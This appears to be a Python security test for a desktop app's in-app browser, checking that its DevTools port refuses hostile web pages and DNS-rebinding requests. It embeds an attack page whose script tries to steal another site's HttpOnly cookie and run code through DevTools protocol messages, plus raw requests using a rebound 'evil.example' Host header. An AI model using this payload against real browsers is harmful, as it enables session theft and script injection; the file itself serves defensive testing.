"""The in-app browser's DevTools port as web pages meet it. Hostile pages of
another loopback origin, one in the in-app browser itself and one in
Chromium (where it is installed), are told the port and try what the
engine's HTTP inspector would give them: its page list, its WebSocket paths,
and through them another site's HttpOnly cookie and script run in its page.
Requests naming a foreign Host try it as a rebound name would. None of them
gets an answer, and the browser goes on working, while a program on the
machine that speaks the port's protocol lists and inspects the browser's
page."""
import json
import os
import shutil
import socket
import subprocess
import tempfile
import unittest

from attacker import REPORT_SCRIPT, AttackerSite
from harness import DesktopCase, DevToolsClient, desktop_command, port_3010_free, ready_page, wait_until

WORKSPACE_URL = "http://127.0.0.1:3010/assistant/"
WEBSOCKET_CLOSED = 3
BOUNDS = {"x": 340, "y": 60, "w": 900, "h": 700}
WORKSPACE_PAGE = ("<!doctype html><html><head><meta charset='utf-8'><title>Workspace</title></head>"
                  "<body><p>Workspace</p></body></html>")

# Told the port and a name in its address, tries the inspector's page list
# and its page socket; a socket that opens asks, for the page it is given,
# for every cookie and for script to run. Findings go home as reports named
# after `who`; window.__attack keeps them too.
ATTACK_PAGE = REPORT_SCRIPT + """<title>Attacker</title><script>
const query = new URLSearchParams(location.search);
const port = query.get('port'), who = query.get('who');
window.__attack = {messages: []};
function found(key, value) {
  window.__attack[key] = value;
  return report(who + ' ' + key, value);
}
const ws = new WebSocket(`ws://127.0.0.1:${port}/socket/1/1/WebPage`);
window.__attack.socket = ws;
let asked = false;
ws.onopen = () => found('open', true);
ws.onmessage = e => {
  window.__attack.messages.push(String(e.data));
  found('message', String(e.data).slice(0, 3000));
  const m = JSON.parse(e.data);
  if (m.method === 'Target.targetCreated' && !asked) {
    asked = true;
    const target = m.params.targetInfo.targetId;
    const inner = [{id: 1, method: 'Page.getCookies', params: {}},
                   {id: 2, method: 'Runtime.evaluate', params: {expression: '6 * 7', returnByValue: true}}];
    for (const message of inner) {
      ws.send(JSON.stringify({id: message.id, method: 'Target.sendMessageToTarget',
                              params: {targetId: target, message: JSON.stringify(message)}}));
    }
  }
};
ws.onclose = e => found('closed', e.code);
for (const mode of ['cors', 'no-cors']) {
  fetch(`http://127.0.0.1:${port}/`, {mode, cache: 'no-store'})
    .then(r => r.text().then(t => found('listing ' + mode, r.type + ' ' + r.status + ' ' + t.slice(0, 3000))))
    .catch(e => found('failed ' + mode, String(e)));
}
report(who + ' started', true);
</script>"""


def raw_answer(port, request):
    """Everything the port answers to `request` before it closes the
    connection; the request side is closed once sent."""
    with socket.create_connection(("127.0.0.1", port), timeout=30) as s:
        s.sendall(request)
        s.shutdown(socket.SHUT_WR)
        out = b""
        while chunk := s.recv(65536):
            out += chunk
        return out


class WebDevToolsTest(DesktopCase):
    tmp_prefix = "vorq-devtools-"

    def setUp(self):
        super().setUp()
        self.attacker = AttackerSite({"/devtools.html": ATTACK_PAGE})
        self.addCleanup(self.attacker.close)
        # The victim's session cookie, which only its own server ever sees.
        self.secret = "s" + os.urandom(8).hex()
        self.victim = AttackerSite({"/login": (200, {"Content-Type": "text/html",
                                                     "Set-Cookie": f"victim_sid={self.secret}; HttpOnly; Path=/"})},
                                   host="127.0.0.3")
        self.addCleanup(self.victim.close)
        self.project = os.path.join(self.tmp, "project")
        self.port_file = os.path.join(self.project, "data", "code", "desktop-web.json")

    def command(self, name, arg=None):
        return desktop_command(self.page, name, arg, timeout=30)

    def state_until(self, check, what):
        def ready():
            kind, state = self.command("web:state")
            return state if kind == "ok" and check(state) else None
        return wait_until(ready, 30, what=what)

    def chromium_page(self, url):
        """Debian's Chromium, headless, showing `url` until the test ends."""
        profile = tempfile.mkdtemp(prefix="vorq-chromium-", dir=self.tmp)
        proc = subprocess.Popen(["chromium", "--headless", "--no-sandbox", "--disable-gpu", "--no-first-run",
                                 f"--user-data-dir={profile}", url],
                                stdin=subprocess.DEVNULL, stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL,
                                start_new_session=True)

        def end():
            try:
                os.killpg(proc.pid, 9)
            except ProcessLookupError:
                pass
            proc.wait()
        self.addCleanup(end)

    def test_pages_get_nothing_from_the_port_and_a_local_program_inspects_the_browser(self):
        # Without Chromium only its page is left out, and said to be.
        pages = ["inapp"]
        if shutil.which("chromium"):
            pages.append("chromium")
        else:
            with self.subTest(page="chromium"):
                self.skipTest("chromium is not installed")
        wait_until(port_3010_free, 20, what="port 3010 to be free")
        self.start_sample(routes={"GET /assistant/": {"body": WORKSPACE_PAGE, "content_type": "text/html"}})
        self.page = ready_page(self.port, WORKSPACE_URL,
                               "document.readyState === 'complete' && typeof window.appDesktop === 'object'",
                               timeout=60)
        self.addCleanup(self.page.close)

        # The victim site leaves its HttpOnly cookie in the browser's profile.
        login = self.victim.origin + "/login"
        self.assertEqual(self.command("web:show", dict(BOUNDS, url=login))[0], "ok")
        self.state_until(lambda s: s["url"] == login and not s["loading"], "the victim's page")
        with open(self.port_file) as f:
            port = json.load(f)["port"]

        # Hostile pages, told the port: one in the in-app browser, one in
        # another browser on the machine.
        attack = f"{self.attacker.origin}/devtools.html?port={port}&who="
        self.assertEqual(self.command("web:go", {"url": attack + "inapp"}), ("ok", None))
        self.state_until(lambda s: s["url"] == attack + "inapp" and not s["loading"], "the attack page")
        if "chromium" in pages:
            self.chromium_page(attack + "chromium")
        wait_until(lambda: {f"{who} started" for who in pages} <= set(self.attacker.reports()), 60,
                   what="the attack pages to start")

        # A name rebound to the loopback address, and the page socket asked
        # for directly, even under the right Host: no HTTP answer at all.
        for host in ("evil.example", "127.0.0.1"):
            for path, extra in (("/", "Connection: close\r\n"), ("/json", "Connection: close\r\n"),
                                ("/socket/1/1/WebPage", "Upgrade: websocket\r\nConnection: Upgrade\r\n"
                                 "Sec-WebSocket-Key: dGhlIHNhbXBsZSBub25jZQ==\r\nSec-WebSocket-Version: 13\r\n")):
                with self.subTest(host=host, path=path):
                    request = f"GET {path} HTTP/1.1\r\nHost: {host}:{port}\r\n{extra}\r\n".encode()
                    self.assertEqual(raw_answer(port, request), b"")

        # Each attempt of each page ends, refused: the port closes every
        # connection that does not speak its protocol.
        def settled(who):
            r = self.attacker.reports()
            return all(f"{who} {a}" in r or f"{who} {b}" in r
                       for a, b in (("open", "closed"), ("listing cors", "failed cors"),
                                    ("listing no-cors", "failed no-cors")))
        try:
            wait_until(lambda: all(settled(who) for who in pages), 60, what="the attack pages' attempts to end")
        except AssertionError:
            raise AssertionError(f"the attack pages reported only {self.attacker.reports()}")
        # Nothing came back to any page: no socket opened, no message, no
        # list, and the cookie never reached the attacker.
        reports = self.attacker.reports()
        for who in pages:
            for key in ("open", "message", "listing cors", "listing no-cors"):
                with self.subTest(who=who, key=key):
                    self.assertNotIn(f"{who} {key}", reports)
        self.assertNotIn(self.secret, json.dumps(self.attacker.requests))

        # A program on the machine lists the browser's page and inspects it:
        # the page in the browser saw its socket closed unopened.
        client = DevToolsClient(port)
        self.addCleanup(client.close)
        session = client.session(attack + "inapp")
        self.assertEqual([t["url"] for t in client.targets()], [attack + "inapp"])
        self.assertEqual(session.evaluate("({state: window.__attack.socket.readyState,"
                                          " messages: window.__attack.messages})"),
                         {"state": WEBSOCKET_CLOSED, "messages": []})
        session.close()

        # The browser was not held up: it goes on to another page, where the
        # program reads what the attack pages were after.
        self.assertEqual(self.command("web:go", {"url": login}), ("ok", None))
        self.state_until(lambda s: s["url"] == login and not s["loading"], "the victim's page again")
        session = client.session(login)
        self.addCleanup(session.close)
        self.assertEqual(session.evaluate("location.href"), login)
        cookies = session.call("Page.getCookies", {})["cookies"]
        self.assertIn(("victim_sid", self.secret), [(c["name"], c["value"]) for c in cookies])


if __name__ == "__main__":
    unittest.main()
